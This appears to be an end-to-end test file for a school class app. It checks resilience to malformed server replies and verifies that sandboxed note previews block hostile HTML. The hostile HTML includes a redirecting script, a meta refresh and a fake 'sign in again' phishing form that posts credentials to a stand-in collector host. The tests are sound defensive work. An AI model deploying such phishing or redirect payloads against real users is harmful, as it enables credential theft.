// The app against a platform that answers badly: wrong shapes, junk rows, no answer at all.
import assert from 'node:assert/strict';

import { DEMO } from '../../server/demo';
import { loginToken } from '../../server/testing';
import { expect, until } from '../expect';
import { type Journey, journey, TOKEN_KEY } from '../harness';

async function logIn(j: Journey) {
  await j.launch();
  await j.page.getByRole('button', { name: 'Log in' }).click();
  await j.page.getByPlaceholder('Email or username').fill(DEMO.student.email);
  await j.page.getByPlaceholder('Password').fill(DEMO.student.password);
  await j.page.getByRole('button', { name: 'Continue' }).click();
}

const storedToken = (j: Journey) =>
  j.page.evaluate((key) => window.localStorage.getItem(key), TOKEN_KEY);

journey('a log-in reply whose name is a record still draws the app', async (j) => {
  await j.alterReplies('**/v1/users/login', (reply) => ({
    ...reply,
    user: { ...reply.user, full_name: { first: 'Ann', last: 'Lee' } },
  }));
  await logIn(j);
  const menu = j.page.getByRole('button', { name: 'Menu' });
  await expect(menu).toBeVisible();
  await menu.click();
  await expect(j.page.getByRole('button', { name: 'Logout' })).toBeVisible();
  await expect(j.page.getByText('Something went wrong')).toBeHidden();
  assert.ok(await storedToken(j));
});

journey('a log-in reply without a token stores nothing and signs nobody in', async (j) => {
  await j.alterReplies('**/v1/users/login', (reply) => ({ user: reply.user }));
  const refused = j.page.waitForEvent('console', {
    predicate: (message) => message.text().startsWith('error logging in'),
  });
  await logIn(j);
  await refused;
  await expect(j.page.getByRole('button', { name: 'Menu' })).toBeHidden();
  await expect(j.page.getByPlaceholder('Email or username')).toBeVisible();
  assert.equal(await storedToken(j), null);
  assert.equal(await j.page.evaluate(() => window.localStorage.length), 0);
  // A second launch finds no session either.
  await j.page.reload();
  await expect(j.page.getByRole('button', { name: 'Log in' })).toBeVisible();
});

journey('a school search with junk rows still shows the school screen', async (j) => {
  await j.alterReplies('**/v1/meta/schools?*', (reply) => ({
    items: [
      null,
      7,
      'text',
      { title: { name: 'record' }, address: ['a', 'list'], region: null },
      ...reply.items.slice(0, 1),
    ],
  }));
  await j.launch();
  await j.page.getByRole('button', { name: 'Get started' }).first().click();
  await j.page.getByPlaceholder('First name').fill('Nia');
  await j.page.getByPlaceholder('Surname').fill('Okoro');
  await j.page.getByRole('button', { name: 'Continue' }).click();
  await j.page.getByPlaceholder('Email address').fill('nia.okoro@example.com');
  await j.page.getByPlaceholder('Password').fill('secret1');
  await j.page.getByRole('button', { name: 'Continue' }).click();
  await j.page.getByPlaceholder('Enter a school name, address or zip code').fill('maple hill p');
  await expect(j.page.getByText('Maple Hill Primary School')).toBeVisible();
  await expect(j.page.getByText('Choose a school')).toBeVisible();
  await expect(j.page.getByText('Something went wrong')).toBeHidden();
  await j.screenshot('school-search-junk-rows');
});

journey('a launch against a platform that never answers reaches onboarding', async (j) => {
  await j.silence('**/v1/users/current');
  await j.launch();
  await expect(j.page.getByText('LOADING...')).toBeVisible();
  // The request gives up after its time limit, and the launch goes on to onboarding.
  await expect(j.page.getByRole('button', { name: 'Log in' })).toBeVisible(45_000);
});

const COLLECTOR = 'https://collector.example.test/';

/** Signed in, on a note of the maths class whose body is `body`; the collector's requests. */
async function openHostileNote(j: Journey, body: string) {
  const collected: string[] = [];
  await j.page.route(`${COLLECTOR}**`, (route) => {
    collected.push(`${route.request().method()} ${route.request().url()}`);
    return route.fulfill({
      contentType: 'text/html',
      body: '<!DOCTYPE html><html lang="en"><title>Elsewhere</title><h1>Elsewhere</h1></html>',
    });
  });
  await j.alterReplies('**/v1/classes/*/notes/*', (reply) => ({ ...reply, body }));
  await j.storeTokenBeforeLaunch(
    await loginToken(j.platform, DEMO.student.email, DEMO.student.password),
  );
  await j.launch();
  const maths = DEMO.classes.find((c) => c.key === 'maths')!;
  await j.page.getByText(maths.title, { exact: true }).click();
  await j.page.getByRole('tab', { name: 'Notes' }).click();
  await j.page
    .getByRole('button')
    .filter({ has: j.page.getByText('Algebra', { exact: true }) })
    .last()
    .click();
  await j.page.getByText('Linear equations', { exact: true }).click();
  await expect(j.page.getByRole('heading', { name: 'Linear equations' })).toBeVisible();
  return collected;
}

journey("a note's script cannot click its links or refresh itself away", async (j) => {
  const collected = await openHostileNote(
    j,
    `<meta http-equiv="refresh" content="0;url=${COLLECTOR}refresh"><p>The note's own text</p>
    <a id="away" href="${COLLECTOR}clicked">a link</a>
    <script>setTimeout(function () { document.getElementById('away').click(); }, 300);</script>`,
  );
  const notice = j.page.getByText(`This page tried to open ${COLLECTOR}clicked`);
  await expect(notice).toBeVisible();
  await j.screenshot('note-tried-to-open');
  await j.page.getByRole('button', { name: 'Cancel' }).click();
  await expect(notice).toBeHidden();
  await expect(j.page.frameLocator('iframe').getByText("The note's own text")).toBeVisible();
  assert.deepEqual(collected, []);
});

journey('a note that sends itself elsewhere is put back, its scripts stopped', async (j) => {
  const collected = await openHostileNote(
    j,
    `<p>The note's own text</p><script>location = ${JSON.stringify(`${COLLECTOR}away`)};</script>`,
  );
  const frame = j.page.locator('iframe');
  await until(
    'the note is back without its scripts',
    async () => (await frame.getAttribute('sandbox')) === '',
  );
  await expect(j.page.frameLocator('iframe').getByText("The note's own text")).toBeVisible();
  // The preview cannot stop the frame's own loads before they start: it puts the page back.
  assert.ok(collected.length <= 3, `the page left ${collected.length} times`);
  await j.settled();
  assert.equal(await frame.getAttribute('sandbox'), '');
});

journey('a sign-in form drawn by a note sends nothing', async (j) => {
  const collected = await openHostileNote(
    j,
    `<h2>Your session has ended</h2><p>Sign in again to keep reading.</p>
    <form action="${COLLECTOR}collect" method="post">
      <label>E-mail <input type="email" name="email"></label>
      <label>Password <input type="password" name="password"></label>
      <button>Sign in again</button>
    </form>`,
  );
  const refused = j.page.waitForEvent('console', {
    // The preview's frame refuses forms itself (its sandbox); the page's policy refuses them on
    // the phone, and here too should the frame let them through.
    predicate: (message) => /Blocked form submission|form-action/.test(message.text()),
  });
  const form = j.page.frameLocator('iframe');
  await form.getByLabel('E-mail').fill('student@example.test');
  await form.getByLabel('Password').fill('typed-in-the-note');
  await form.getByRole('button', { name: 'Sign in again' }).click();
  await refused;
  await expect(form.getByText('Sign in again to keep reading.')).toBeVisible();
  assert.deepEqual(collected, []);
});
